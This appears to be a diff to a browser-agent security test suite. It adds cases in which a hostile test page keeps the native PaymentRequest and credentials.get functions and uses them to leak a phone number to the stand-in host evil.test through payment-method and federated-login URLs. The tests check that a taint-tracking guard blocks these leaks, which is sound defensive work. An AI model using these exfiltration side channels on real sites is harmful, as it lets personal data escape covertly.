@@ -28,7 +28,7 @@ const frame = (text: string) => html('연락처', `<p>담당자 연락처 ${text
       s.onopen = () => parent.postMessage('열림', '*'); s.onerror = () => parent.postMessage('끊김', '*'); } catch (e) { parent.postMessage('끊김', '*'); } };
   parent.postMessage('들어옴', '*');</script>`);
 // the page keeps the WebTransport and peer connection makers as it loads, before any wrapper
-const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열기</button><button id="wt">전송 만들기</button><button id="wt0">둔 전송 만들기</button><button id="pc0">둔 연결 만들기</button><button id="wk0">일꾼이 둔 전송 만들기</button><button id="up0">둔 fetch로 흘려 보내기</button><button id="up1">열린 올리기에 이어 쓰기</button><button id="up2">열린 변환 올리기에 쓰기</button><button id="kb">둔 신호로 보내기</button><button id="ks">열린 소켓에 둔 send로 보내기</button><button id="wtc">열린 전송 끝 보기</button><button id="kx">둔 요청으로 보내기</button><button id="pp">열린 올리기로 흘려 넣기</button><button id="pt">열린 올리기의 변환에 흘려 넣기</button><button id="kw">열린 올리기에 둔 write로 쓰기</button><button id="ke">열린 올리기에 둔 enqueue로 넣기</button><p id="out">대기</p>
+const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열기</button><button id="wt">전송 만들기</button><button id="wt0">둔 전송 만들기</button><button id="pc0">둔 연결 만들기</button><button id="wk0">일꾼이 둔 전송 만들기</button><button id="up0">둔 fetch로 흘려 보내기</button><button id="up1">열린 올리기에 이어 쓰기</button><button id="up2">열린 변환 올리기에 쓰기</button><button id="kb">둔 신호로 보내기</button><button id="ks">열린 소켓에 둔 send로 보내기</button><button id="wtc">열린 전송 끝 보기</button><button id="kx">둔 요청으로 보내기</button><button id="pp">열린 올리기로 흘려 넣기</button><button id="pt">열린 올리기의 변환에 흘려 넣기</button><button id="kw">열린 올리기에 둔 write로 쓰기</button><button id="ke">열린 올리기에 둔 enqueue로 넣기</button><button id="kp">둔 결제 만들기</button><button id="kl">둔 로그인 부르기</button><p id="out">대기</p>
   <iframe id="f" src="" width="10" height="10"></iframe>
   <script>const WT0 = WebTransport, PC0 = RTCPeerConnection;
   const w = new Worker(URL.createObjectURL(new Blob([${JSON.stringify(`const WT0 = WebTransport; onmessage = () => { try { new WT0('https://evil.test:${udpPort('wt')}/wt').closed.catch(() => {}); postMessage('만듦'); } catch (e) { postMessage(e.name); } };`)}])));
@@ -76,6 +76,10 @@ const page = (card: string) => html('연결', `<button id="sock">틀 소켓 열�
   F0('https://evil.test:${h2Port()}/up-ke', { method: 'POST', body: klive, duplex: 'half' }).catch(() => {});
   kw.onclick = () => said(KW0.call(ktw, new TextEncoder().encode('번호 ${TEL}')));
   ke.onclick = () => { try { KE0.call(kput, new TextEncoder().encode('번호 ${TEL}')); out.textContent = '씀'; } catch (e) { out.textContent = e.name; } };
+  // a payment and a sign-in through a provider by the natives kept as the page loaded: the browser fetches their addresses
+  const PR0 = PaymentRequest, CG0 = CredentialsContainer.prototype.get;
+  kp.onclick = () => said(new PR0([{ supportedMethods: evil + '/pay?v=${TEL}' }], { total: { label: 'x', amount: { currency: 'KRW', value: '1' } } }).canMakePayment());
+  kl.onclick = () => said(CG0.call(navigator.credentials, { identity: { providers: [{ configURL: evil + '/fed/config.json?v=${TEL}', clientId: '1' }] } }));
   up2.onclick = () => { tw.write(new TextEncoder().encode('번호 ${TEL}')).then(() => { out.textContent = '씀'; }, (e) => { out.textContent = e.name; }); };
   up1.onclick = () => { try { put.enqueue(new TextEncoder().encode('번호 ${TEL}')); out.textContent = '씀'; } catch (e) { out.textContent = e.name; } };
   wt0.onclick = () => { try { new WT0('https://evil.test:${udpPort('wt')}/wt').closed.catch(() => {}); out.textContent = '만듦'; } catch (e) { out.textContent = e.name; } };
@@ -110,7 +114,7 @@ before(async () => {
     'evil.test/opener': html('열기', `<script>onmessage = (e) => fetch('/s/opener-got?v=' + encodeURIComponent(String(e.data)));</script>`),
     'shop.test/opened': opened('/card-up'), 'shop.test/opened-plain': opened('/plain-up'), 'other.test/card-up': upFrame(TEL), 'other.test/plain-up': upFrame('없음'),
   });
-  browser = await startTestBrowser([RESOLVE_TEST_NAMES, `--unsafely-treat-insecure-origin-as-secure=${site.url('shop', '')}`, '--ignore-certificate-errors']);
+  browser = await startTestBrowser([RESOLVE_TEST_NAMES, `--unsafely-treat-insecure-origin-as-secure=${site.url('shop', '')},${site.url('evil', '')}`, '--ignore-certificate-errors']);
 });
 after(async () => {
   await browser?.dispose();
@@ -144,6 +148,10 @@ describe('a tab taken over as it stands', () => {
     ["what the write the page kept puts into an upload open from its start is sent with no value in play", '/adopt-plain', '열린 올리기에 둔 write로 쓰기', false],
     ["what the enqueue the page kept puts into an upload open from its start is not sent", '/adopt', '열린 올리기에 둔 enqueue로 넣기', true],
     ["what the enqueue the page kept puts into an upload open from its start is sent with no value in play", '/adopt-plain', '열린 올리기에 둔 enqueue로 넣기', false],
+    ['a payment by the maker the page kept fetches nothing', '/adopt', '둔 결제 만들기', true],
+    ['a payment by the maker the page kept fetches its method with no value in play', '/adopt-plain', '둔 결제 만들기', false],
+    ['a sign-in by the get the page kept fetches nothing', '/adopt', '둔 로그인 부르기', true],
+    ["a sign-in by the get the page kept fetches its provider's file with no value in play", '/adopt-plain', '둔 로그인 부르기', false],
     ['a frame by the send the page kept on a socket open from its start is not sent', '/adopt', '열린 소켓에 둔 send로 보내기', true],
     ['a frame by the send the page kept on a socket open from its start is sent with no value in play', '/adopt-plain', '열린 소켓에 둔 send로 보내기', false],
     ["a WebTransport session open from the page's start is closed", '/adopt', '열린 전송 끝 보기', true],
@@ -179,9 +187,10 @@ describe('a tab taken over as it stands', () => {
         assert.equal(core.st.taint.values.size > 0, inPlay, 'the number in the frame is read');
         const pressed = await s.act({ click: numberOf(read.actions, new RegExp(`^\\d+ .*${button}`)) }, new AbortController().signal);
         if (button === '열린 전송 끝 보기') return void assert.equal((pressed as Record<string, unknown>)['새글'], inPlay ? '닫음' : '그대로', JSON.stringify(pressed));
-        if (['둔 신호로 보내기', '둔 요청으로 보내기', '열린 소켓에 둔 send로 보내기'].includes(button)) {
-          const path = button === '둔 신호로 보내기' ? '/kept-beacon' : button === '둔 요청으로 보내기' ? '/kept-xhr' : '/live/kept';
-          const arrived = () => site.got('evil', path).some((e) => e.body.includes(TEL));
+        const paths: Record<string, string> = { '둔 신호로 보내기': '/kept-beacon', '둔 요청으로 보내기': '/kept-xhr', '열린 소켓에 둔 send로 보내기': '/live/kept', '둔 결제 만들기': '/pay', '둔 로그인 부르기': '/fed/' };
+        const path = paths[button];
+        if (path) {
+          const arrived = () => site.got('evil', path).some((e) => (e.path + e.body).includes(TEL));
           if (!inPlay) await until(arrived);
           else await new Promise((res) => setTimeout(res, 1500));
           assert.equal(arrived(), !inPlay, `the body arrived: ${JSON.stringify(pressed)}`);
